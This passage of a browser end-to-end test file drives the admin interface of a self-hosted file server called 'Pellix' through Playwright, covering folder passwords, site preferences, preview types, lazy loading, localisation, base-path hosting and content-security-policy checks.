  await page.locator(".el-table__row", { hasText: folder }).getByRole("button", { name: "Delete" }).click();
  await confirmsDelete(folder);
  await page.goto(`${base}/@admin/storage`);
  await card(page, mount).locator("[data-test=delete]").click();
  await confirmsDelete(mount);
  await card(page, mount).waitFor({ state: "detached" });
  await page.waitForTimeout(300);
  expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
  await page.close();
});

test("admin: a folder setting with the picker and a password makes the browser ask", async ({ context, base }) => {
  const page = await admin(context, base);
  await page.goto(`${base}/@admin/folder/add`);
  await page.locator("[data-test=select-folder]").click();
  await page.locator(".folder-tree .el-tree-node__content", { hasText: "root" }).click();
  await page.locator(".folder-tree .el-tree-node__content", { hasText: "local" }).locator(".el-tree-node__expand-icon").click();
  await page.locator(".folder-tree .el-tree-node__content", { hasText: "many" }).click();
  await shot(page, "admin-folder-picker-en");
  await page.locator("[data-test=picker-confirm]").click();
  expect((await page.locator("[data-test=folder-path]").inputValue()) === "/local/many", "picked path");
  await page.locator("[data-test=folder-password]").fill("many-pass");
  await page.locator("[data-test=save]").click();
  await toast(page, "add success");
  await page.waitForURL(`${base}/@admin/folder`);
  await page.getByText("/local/many").waitFor();
  await shot(page, "admin-folders-en");

  const guest = await newPage(context, base);
  await guest.goto(`${base}/local/many`);
  await guest.locator("[data-test=access-pwd]").waitFor();
  await guest.close();

  await page.locator(".el-table__row", { hasText: "/local/many" }).getByRole("button", { name: "Delete" }).click();
  await confirmBox(page);
  await toast(page, "delete success");
  await page.close();
});

test("admin: site title reaches the page title; preview types change a preview", async ({ context, base, token }) => {
  const page = await admin(context, base);
  await page.goto(`${base}/@admin/preference/site`);
  const title = page.locator("[data-test=site-title]");
  // Typed only once the stored preferences have filled the form, which
  // would otherwise overwrite what was typed.
  const before = Object.fromEntries((await apiCall(base, "/admin/preference/site_get", undefined, token)).data.data.map((p) => [p.key, p.value])).site_title;
  await hasValue(page, "[data-test=site-title]", before);
  await title.fill("Team Files");
  await page.locator("[data-test=site-domain]").fill("files.example.org//");
  await page.locator("[data-test=save]").click();
  await toast(page, "save success");
  expect((await page.locator("[data-test=site-domain]").inputValue()) === "http://files.example.org", "domain not normalised");
  await shot(page, "admin-site-en");
  await page.goto(`${base}/local`);
  expect((await page.title()) === "Team Files", `page title ${await page.title()}`);

  await page.goto(`${base}/@admin/preference/display`);
  const text = page.locator(".display-group[data-kind=text]");
  await text.locator('[data-ext="txt"]').click();
  expect(await text.locator("[data-test=all-text] .el-checkbox__input").evaluate((e) => e.classList.contains("is-indeterminate")), "select-all not partly checked");
  await shot(page, "admin-display-en");
  await Promise.all([page.waitForResponse((r) => r.url().endsWith("/display_update")), page.locator("[data-test=save]").click()]);
  await toast(page, "save success");
  const shown = Object.fromEntries((await apiCall(base, "/admin/preference/display_get", undefined, token)).data.data.map((p) => [p.key, p.value]));
  expect(!shown.preview_text.split(",").includes("txt") && shown.preview_text.includes("md"), `saved text types: ${shown.preview_text}`);
  await page.goto(`${base}/local/notes.txt`);
  await page.locator(".preview__other-meta").waitFor();

  await page.goto(`${base}/@admin/preference/display`);
  await text.locator('[data-ext="txt"]').click();
  await Promise.all([page.waitForResponse((r) => r.url().endsWith("/display_update")), page.locator("[data-test=save]").click()]);
  const prefs = Object.fromEntries((await apiCall(base, "/admin/preference/site_get", undefined, token)).data.data.map((p) => [p.key, p.value]));
  await apiCall(base, "/admin/preference/site_update", { title: before, logo: "", favicon: "", domain: "", notice: "", global_sign: prefs.global_sign === "true", sign_expiration: Number(prefs.sign_expiration) }, token);
  await page.close();
});

test("admin: the administration area loads chunks of its own only when visited (measured)", async ({ context, base }) => {
  const page = await admin(context, base);
  const scripts = () =>
    page.evaluate(() =>
      performance
        .getEntriesByType("resource")
        .filter((e) => /\/dist\/(js|css)\//.test(e.name))
        .map((e) => ({ url: e.name, wire: e.encodedBodySize })),
    );
  await page.goto(`${base}/`);
  await row(page, "local").waitFor();
  const browser = new Set((await scripts()).map((r) => r.url));
  expect(![...browser].some((u) => /AdminLayout|Users\.|Storages\./.test(u)), "administration chunks loaded by the file browser");
  await page.locator(".browser__footer a", { hasText: "Admin" }).click();
  await page.locator("[data-test=profile-username]").waitFor();
  for (let i = 1; i < 7; i++) {
    await page.locator(".el-menu-item").nth(i).click();
    await page.waitForLoadState("networkidle");
  }
  const extra = (await scripts()).filter((r) => !browser.has(r.url));
  const wire = extra.reduce((n, r) => n + r.wire, 0);
  console.log(`    administration area: ${extra.length} more scripts and style sheets, ${(wire / 1024).toFixed(1)} KiB on the wire`);
  await page.close();
});

test("admin: the frame in both languages and at phone width", async ({ context, base }) => {
  for (const lang of ["en", "zh"]) {
    const page = await admin(context, base, { lang });
    for (const [path, name] of [["/@admin/home", "profile"], ["/@admin/user", "users"], ["/@admin/storage", "storage"], ["/@admin/folder", "folders"], ["/@admin/preference/site", "site"], ["/@admin/preference/display", "display"], ["/@admin/backup", "backup"], ["/@admin/storage/mount", "storage-form"]]) {
      await page.goto(base + path);
      await page.locator(".el-menu-item").nth(8).waitFor();
      await shot(page, `admin-${name}-${lang}`);
    }
    await page.setViewportSize({ width: 390, height: 844 });
    await page.evaluate(() => localStorage.removeItem("sider"));
    await page.goto(`${base}/@admin/user`);
    await page.locator(".el-table__row").first().waitFor();
    expect(!(await page.locator(".admin__aside").isVisible()), "menu open on a phone");
    await shot(page, `admin-users-phone-${lang}`);
    await page.locator("[data-test=toggle-menu]").click();
    await page.locator(".admin__aside").waitFor();
    await shot(page, `admin-menu-phone-${lang}`);
    await page.close();
  }
});

test("under a base path: the client loads, browses, previews and keeps deep links", async ({ context, fixture }) => {
  const server = await startPellix(executable, { basePath: "/pellix" });
  try {
    const { base } = server;
    const token = await adminToken(base);
    const guest = await apiCall(base, "/admin/user/enable", { id: 2, username: "guest", role: 9, enable: true }, token);
    expect(guest.code === 0, `guest: ${JSON.stringify(guest)}`);
    const mount = await apiCall(base, "/admin/storage/mount", { mount_path: "/local", engine: "native", extra: JSON.stringify({ root_path: fixture }), remark: "" }, token);
    expect(mount.code === 0, `mount: ${JSON.stringify(mount)}`);
    const page = await newPage(context, base);
    const outside = [];
    page.on("request", (r) => {
      if (!new URL(r.url()).pathname.startsWith("/pellix/") && r.url().startsWith("http://127.0.0.1")) outside.push(r.url());
    });
    await page.goto(`${base}/`);
    await row(page, "local").click();
    await page.waitForURL(`${base}/local`);
    await row(page, "notes.txt").click();
    await page.waitForURL(`${base}/local/notes.txt`);
    await page.locator(".cm-content", { hasText: "second line" }).waitFor();

    // A reload of a deep link, a picture through its download link, and the
    // breadcrumb's home link, all below the base.
    await page.goto(`${base}/local/photo.png`);
    await page.waitForFunction(() => document.querySelector(".preview__picture img")?.naturalWidth === 1);
    const src = await page.locator(".preview__picture img").evaluate((e) => e.src);
    expect(src.startsWith(`${base}/fd/local/photo.png`), `picture at ${src}`);
    expect((await page.locator(".crumbs a").first().getAttribute("href")) === "/pellix/", "home link outside the base");
    await page.locator(".crumbs a", { hasText: "local" }).click();
    await page.waitForURL(`${base}/local`);
    await row(page, "GUIDE.MD").click();
    await page.locator(".markdown-body h1", { hasText: "Guide heading" }).waitFor();

    await page.goto(`${base}/@docs`);
    await page.locator(".markdown-body h1").first().waitFor();
    await page.goto(`${base}/@admin/login`);
    await page.locator("[data-test=username]").fill("admin");
    await page.locator("[data-test=password]").fill(adminPassword);
    await page.locator("[data-test=login]").click();
    await page.waitForURL(`${base}/@admin/home`);
    await page.goto(`${base}/@admin/storage`);
    await card(page, "/local").waitFor();
    expect(outside.length === 0, `requests outside the base: ${outside.join(", ")}`);
    await page.close();
  } finally {
    await server.stop();
  }
});

async function main() {
  const dir = makeFixture();
  const server = await startPellix(executable);
  const userData = mkdtempSync(join(tmpdir(), "pellix-chromium-"));
  let context;
  let passed = 0;
  let failed = 0;
  try {
    const token = await setUp(server.base, dir);
    context = await chromium.launchPersistentContext(userData, {
      executablePath: chromiumPath,
      headless: true,
      viewport: { width: 1280, height: 800 },
      args: ["--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run", "--disable-background-networking", "--disable-component-update", "--disable-sync"],
    });
    // Every violation of the page's content policy, on any page: the client
    // must work under its policy, and markup slipped into the page shows
    // here even where the policy kept it from running.
    await context.exposeBinding("__pellixPolicyViolation", ({ page }, text) => cspViolations.push(`${page.url()}: ${text}`));
    await context.addInitScript(() =>
      window.addEventListener("securitypolicyviolation", (e) => window.__pellixPolicyViolation(`${e.violatedDirective} refused ${e.blockedURI} ${e.sample}`), true),
    );
    // Every wait is for a condition and ends as soon as it holds; the room
    // is for a machine busy with other builds, where a page can take seconds.
    context.setDefaultTimeout(30000);
    const env = { context, base: server.base, token, adminPassword, fixture: dir };
    for (const t of tests.filter((t) => t.name.includes(only))) {
      try {
        cspViolations.length = 0;
        await t.fn(env);
        expect(cspViolations.length === 0, `content policy violations: ${cspViolations.join("; ")}`);
        passed++;
        console.log(`ok   ${t.name}`);
      } catch (err) {
        failed++;
        console.log(`FAIL ${t.name}\n     ${err.stack || err}`);
        for (const [i, p] of context.pages().entries()) {
          await shot(p, `failed-${tests.indexOf(t)}-${i}`).catch(() => {});
          await p.close().catch(() => {});
        }
      }
    }
  } finally {
    await context?.close().catch(() => {});
    await server.stop();
    rmSync(userData, { recursive: true, force: true });
    rmSync(dir, { recursive: true, force: true });
  }
  console.log(`${passed} passed, ${failed} failed`);
  process.exit(failed ? 1 : 0);
}

main().catch((err) => {
  console.error(err);
  process.exit(1);
});
